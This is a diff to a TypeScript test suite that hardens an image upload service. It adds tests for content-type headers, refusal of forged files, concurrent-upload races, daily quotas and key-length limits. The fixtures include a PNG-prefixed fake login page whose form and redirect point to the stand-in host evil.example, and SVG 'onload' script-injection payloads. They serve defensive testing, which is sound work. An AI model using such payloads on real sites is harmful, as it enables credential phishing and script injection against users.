@@ -1,13 +1,18 @@
 import fs from 'node:fs'
 import path from 'node:path'
 import { describe, expect, it } from 'vitest'
-import { loadConfig } from '../src/config'
+import { checkConfig, loadConfig } from '../src/config'
+import { admitObject, UPLOAD_QUOTA } from '../src/repositories/uploads'
 import { MAX_UPLOAD_BYTES, signPolicy } from '../src/security/uploadPolicy'
 import { build, postForm, sessionFor, tempDir } from './helper'
 
 const SECRET = 'test-upload-secret-0123456789'
 const JPEG = Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.alloc(60, 7)])
-const PNG = Buffer.concat([Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), Buffer.alloc(40, 1)])
+// a 1 x 1 picture
+const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==', 'base64')
+const PNG_SIGNATURE = PNG.subarray(0, 8)
+// a login page that starts as a PNG does
+const FORGED_PAGE = Buffer.concat([PNG_SIGNATURE, Buffer.from('<html><form action="https://evil.example/">密码 <input name="p"></form><meta http-equiv="refresh" content="0;url=https://evil.example/"></html>')])
 
 interface Policy {
   host: string
@@ -70,8 +75,10 @@ describe('picture upload policy', () => {
   })
 
   it('should refuse to start in production mode without a secret of its own', () => {
-    expect(() => loadConfig({ VELMORA_MODE: 'production' })).toThrow('UPLOAD_SECRET')
-    expect(loadConfig({ VELMORA_MODE: 'production', UPLOAD_SECRET: SECRET }).uploadSecret).toBe(SECRET)
+    const live = { VELMORA_MODE: 'production', CREDENTIAL_KEY: 'TestKey-16-chars' }
+    expect(() => checkConfig(loadConfig(live))).toThrow('UPLOAD_SECRET')
+    expect(loadConfig({ ...live, UPLOAD_SECRET: SECRET }).uploadSecret).toBe(SECRET)
+    expect(() => checkConfig(loadConfig({ ...live, UPLOAD_SECRET: SECRET }))).not.toThrow()
   })
 })
 
@@ -87,6 +94,67 @@ describe('object store', () => {
     const back = await app.inject({ url: `/${key}` })
     expect(back.statusCode).toBe(200)
     expect(back.rawPayload.equals(file)).toBe(true)
+    // the type the file decodes to, whatever its name says (the app names every picture .jpg)
+    expect(back.headers['content-type']).toBe(type)
+    expect(back.headers['x-content-type-options']).toBe('nosniff')
+  })
+
+  it('should serve a file in the store that is no picture as not found, never as a page', async () => {
+    const { app, dataDir, policy } = await setup()
+    const dir = path.join(dataDir, 'objects', policy.dir.slice('res/objects/'.length))
+    fs.mkdirSync(dir, { recursive: true })
+    fs.writeFileSync(path.join(dir, 'page.html'), FORGED_PAGE)
+    fs.writeFileSync(path.join(dir, 'page.jpg'), FORGED_PAGE)
+    for (const name of ['page.html', 'page.jpg', 'missing.jpg']) {
+      const res = await app.inject({ url: `/${policy.dir}/${name}` })
+      expect(res.statusCode, name).toBe(404)
+      expect(res.headers['content-type']).not.toMatch(/html|svg/)
+    }
+  })
+
+  it('should keep one object per policy, also when its posts arrive together', async () => {
+    const { app, dataDir, policy } = await setup()
+    const answers = await Promise.all(Array.from({ length: 20 }, (_, i) => post(app, fieldsOf(policy, `${policy.dir}/user_img/PARALLEL${String(i).padStart(12, 'A')}.jpg`), JPEG)))
+    expect(answers.filter((r) => r.statusCode === 200)).toHaveLength(1)
+    expect(answers.filter((r) => r.body.includes('<Message>上传凭证已使用，请重新获取</Message>'))).toHaveLength(19)
+    expect(storedFiles(dataDir)).toHaveLength(1)
+  })
+
+  it('should hand out no more policies and keep no more objects than a learner\'s day allows', async () => {
+    const { app, dataDir } = await setup()
+    const token = await sessionFor(app)
+    const policies: Policy[] = []
+    for (let i = 1; i < UPLOAD_QUOTA.policies; i++) {
+      const body = await postForm<{ success: boolean; entity: Policy }>(app, token, '/mainPath/web/upload/policy', { ossFile: 'image' })
+      expect(body.success).toBe(true)
+      policies.push(body.entity)
+    }
+    expect(await postForm(app, token, '/mainPath/web/upload/policy', { ossFile: 'image' })).toMatchObject({ success: false, message: '今日上传图片次数已达上限，请明天再试' })
+    // the first policy of setup() and the rest: objects up to the day's count
+    let stored = 0
+    let refused = ''
+    for (const p of policies) {
+      const res = await post(app, fieldsOf(p, `${p.dir}/user_img/Q${String(stored).padStart(19, 'A')}.jpg`), JPEG)
+      if (res.statusCode !== 200) {
+        refused = res.body
+        break
+      }
+      stored++
+    }
+    expect(stored).toBe(UPLOAD_QUOTA.objects)
+    expect(refused).toContain('<Message>今日上传图片已达上限，请明天再试</Message>')
+    expect(storedFiles(dataDir)).toHaveLength(UPLOAD_QUOTA.objects)
+  }, 30_000)
+
+  it('should count a learner\'s bytes of the last day against the quota', async () => {
+    const app = await build()
+    const big = UPLOAD_QUOTA.bytes / 4
+    const admit = (i: number, bytes: number, userId = 1, now = Date.now()) => admitObject(app.db, { key: `res/objects/u${userId}/k${i}.jpg`, userId, policy: `p${i}`, bytes, mime: 'image/jpeg' }, now)
+    for (let i = 0; i < 4; i++) expect(admit(i, big)).toBe('ok')
+    expect(admit(4, 1)).toBe('quota')
+    // another learner, and the same learner a day later
+    expect(admit(5, big, 2)).toBe('ok')
+    expect(admit(6, big, 1, Date.now() + 24 * 60 * 60 * 1000 + 1000)).toBe('ok')
   })
 
   it.each([
@@ -100,6 +168,14 @@ describe('object store', () => {
     ['a file over the store\'s size', () => ({}), Buffer.concat([JPEG, Buffer.alloc(MAX_UPLOAD_BYTES)]), 'image/jpeg', 400, '图片过大'],
     ['a text posing as a JPEG', () => ({}), Buffer.from('<svg onload=alert(1)>'), 'image/jpeg', 400, '只能上传 JPG 或 PNG 图片'],
     ['a picture of another type', () => ({}), JPEG, 'image/gif', 400, '只能上传 JPG 或 PNG 图片'],
+    ['a page that starts as a PNG', () => ({}), FORGED_PAGE, 'image/png', 400, '只能上传 JPG 或 PNG 图片'],
+    ['an SVG picture', () => ({}), Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"></svg>'), 'image/png', 400, '只能上传 JPG 或 PNG 图片'],
+    ['a PNG under a page\'s name', (p: Policy) => ({ key: `${p.dir}/user_img/login.html` }), PNG, 'image/png', 400, '只能上传 JPG 或 PNG 图片'],
+    ['a PNG under an SVG name', (p: Policy) => ({ key: `${p.dir}/user_img/a.svg` }), PNG, 'image/png', 400, '只能上传 JPG 或 PNG 图片'],
+    ['a key over the name length', (p: Policy) => ({ key: `${p.dir}/user_img/${'A'.repeat(300)}.jpg` }), JPEG, 'image/jpeg', 400, '文件路径过长'],
+    ['a long key of short names', (p: Policy) => ({ key: `${p.dir}/${'abcdefghi/'.repeat(6)}${'A'.repeat(100)}.jpg` }), JPEG, 'image/jpeg', 400, '文件路径过长'],
+    ['a key 1,000 folders deep', (p: Policy) => ({ key: `${p.dir}/${'a/'.repeat(1000)}x.jpg` }), JPEG, 'image/jpeg', 400, '文件路径过长'],
+    ['a key ten folders deep', (p: Policy) => ({ key: `${p.dir}/${'a/'.repeat(10)}x.jpg` }), JPEG, 'image/jpeg', 400, '文件路径层级过深'],
   ])('should refuse %s and store nothing', async (_case, change, file, type, status, message) => {
     const { app, dataDir, policy } = await setup()
     const fields = fieldsOf(policy, `${policy.dir}/user_img/ABCDEFGHJKMNPQRSTWXY.jpg`, change(policy))
